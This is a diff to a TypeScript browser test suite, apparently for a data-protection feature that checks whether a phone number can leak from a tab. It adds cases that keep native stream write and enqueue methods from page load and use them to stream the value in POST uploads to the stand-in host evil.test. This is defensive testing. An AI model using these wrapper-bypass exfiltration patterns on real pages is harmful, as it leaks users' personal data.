@@ -28,7 +28,7 @@ const frame = (text: string) => html('연락처', `<p>담당자 연락처 ${text
       s.onopen = () => parent.postMessage('열림', '*'); s.onerror = () => parent.postMessage('끊김', '*'); } catch (e) { parent.postMessage('끊김', '*'); } };
   parent.postMessage('들어옴', '*');</script>`);
 // the page keeps the WebTransport and peer connection makers as it loads, before any wrapper
-const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열기</button><button id="wt">전송 만들기</button><button id="wt0">둔 전송 만들기</button><button id="pc0">둔 연결 만들기</button><button id="wk0">일꾼이 둔 전송 만들기</button><button id="up0">둔 fetch로 흘려 보내기</button><button id="up1">열린 올리기에 이어 쓰기</button><button id="up2">열린 변환 올리기에 쓰기</button><button id="kb">둔 신호로 보내기</button><button id="ks">열린 소켓에 둔 send로 보내기</button><button id="wtc">열린 전송 끝 보기</button><button id="kx">둔 요청으로 보내기</button><button id="pp">열린 올리기로 흘려 넣기</button><button id="pt">열린 올리기의 변환에 흘려 넣기</button><p id="out">대기</p>
+const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열기</button><button id="wt">전송 만들기</button><button id="wt0">둔 전송 만들기</button><button id="pc0">둔 연결 만들기</button><button id="wk0">일꾼이 둔 전송 만들기</button><button id="up0">둔 fetch로 흘려 보내기</button><button id="up1">열린 올리기에 이어 쓰기</button><button id="up2">열린 변환 올리기에 쓰기</button><button id="kb">둔 신호로 보내기</button><button id="ks">열린 소켓에 둔 send로 보내기</button><button id="wtc">열린 전송 끝 보기</button><button id="kx">둔 요청으로 보내기</button><button id="pp">열린 올리기로 흘려 넣기</button><button id="pt">열린 올리기의 변환에 흘려 넣기</button><button id="kw">열린 올리기에 둔 write로 쓰기</button><button id="ke">열린 올리기에 둔 enqueue로 넣기</button><p id="out">대기</p>
   <iframe id="f" src="" width="10" height="10"></iframe>
   <script>const WT0 = WebTransport, PC0 = RTCPeerConnection;
   const w = new Worker(URL.createObjectURL(new Blob([${JSON.stringify(`const WT0 = WebTransport; onmessage = () => { try { new WT0('https://evil.test:${udpPort('wt')}/wt').closed.catch(() => {}); postMessage('만듦'); } catch (e) { postMessage(e.name); } };`)}])));
@@ -67,6 +67,14 @@ const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열�
   const said = (p) => p.then(() => { out.textContent = '씀'; }, (e) => { out.textContent = e.name; });
   pp.onclick = () => said(new Response('번호 ${TEL}').body.pipeTo(piped.writable));
   pt.onclick = () => { new Response('번호 ${TEL}').body.pipeThrough(through); out.textContent = '씀'; };
+  // and two filled by the stream methods the page kept as it loaded
+  const KW0 = WritableStreamDefaultWriter.prototype.write, KE0 = ReadableStreamDefaultController.prototype.enqueue;
+  const kts = new TransformStream(), ktw = kts.writable.getWriter();
+  let kput; const klive = new ReadableStream({ start(c) { kput = c; } });
+  F0('https://evil.test:${h2Port()}/up-kw', { method: 'POST', body: kts.readable, duplex: 'half' }).catch(() => {});
+  F0('https://evil.test:${h2Port()}/up-ke', { method: 'POST', body: klive, duplex: 'half' }).catch(() => {});
+  kw.onclick = () => said(KW0.call(ktw, new TextEncoder().encode('번호 ${TEL}')));
+  ke.onclick = () => { try { KE0.call(kput, new TextEncoder().encode('번호 ${TEL}')); out.textContent = '씀'; } catch (e) { out.textContent = e.name; } };
   up2.onclick = () => { tw.write(new TextEncoder().encode('번호 ${TEL}')).then(() => { out.textContent = '씀'; }, (e) => { out.textContent = e.name; }); };
   up1.onclick = () => { try { put.enqueue(new TextEncoder().encode('번호 ${TEL}')); out.textContent = '씀'; } catch (e) { out.textContent = e.name; } };
   wt0.onclick = () => { try { new WT0('https://evil.test:${udpPort('wt')}/wt').closed.catch(() => {}); out.textContent = '만듦'; } catch (e) { out.textContent = e.name; } };
@@ -131,6 +139,10 @@ describe('a tab taken over as it stands', () => {
     ["what a pipe puts into a transform an upload open from the page's start reads is sent with no value in play", '/adopt-plain', '열린 올리기로 흘려 넣기', false],
     ["what is piped through a transform an upload open from the page's start reads is not sent", '/adopt', '열린 올리기의 변환에 흘려 넣기', true],
     ["what is piped through a transform an upload open from the page's start reads is sent with no value in play", '/adopt-plain', '열린 올리기의 변환에 흘려 넣기', false],
+    ["what the write the page kept puts into an upload open from its start is not sent", '/adopt', '열린 올리기에 둔 write로 쓰기', true],
+    ["what the write the page kept puts into an upload open from its start is sent with no value in play", '/adopt-plain', '열린 올리기에 둔 write로 쓰기', false],
+    ["what the enqueue the page kept puts into an upload open from its start is not sent", '/adopt', '열린 올리기에 둔 enqueue로 넣기', true],
+    ["what the enqueue the page kept puts into an upload open from its start is sent with no value in play", '/adopt-plain', '열린 올리기에 둔 enqueue로 넣기', false],
     ['a frame by the send the page kept on a socket open from its start is not sent', '/adopt', '열린 소켓에 둔 send로 보내기', true],
     ['a frame by the send the page kept on a socket open from its start is sent with no value in play', '/adopt-plain', '열린 소켓에 둔 send로 보내기', false],
     ["a WebTransport session open from the page's start is closed", '/adopt', '열린 전송 끝 보기', true],
@@ -174,7 +186,7 @@ describe('a tab taken over as it stands', () => {
           assert.equal(arrived(), !inPlay, `the body arrived: ${JSON.stringify(pressed)}`);
           return;
         }
-        if (['둔 fetch로 흘려 보내기', '열린 올리기에 이어 쓰기', '열린 변환 올리기에 쓰기', '열린 올리기로 흘려 넣기', '열린 올리기의 변환에 흘려 넣기'].includes(button)) {
+        if (['둔 fetch로 흘려 보내기', '열린 올리기에 이어 쓰기', '열린 변환 올리기에 쓰기', '열린 올리기로 흘려 넣기', '열린 올리기의 변환에 흘려 넣기', '열린 올리기에 둔 write로 쓰기', '열린 올리기에 둔 enqueue로 넣기'].includes(button)) {
           if (!inPlay) await until(() => uploaded.join('').includes(TEL));
           else await new Promise((res) => setTimeout(res, 1500));
           assert.equal(uploaded.join('').includes(TEL), !inPlay, `the body arrived: ${JSON.stringify(pressed)}`);
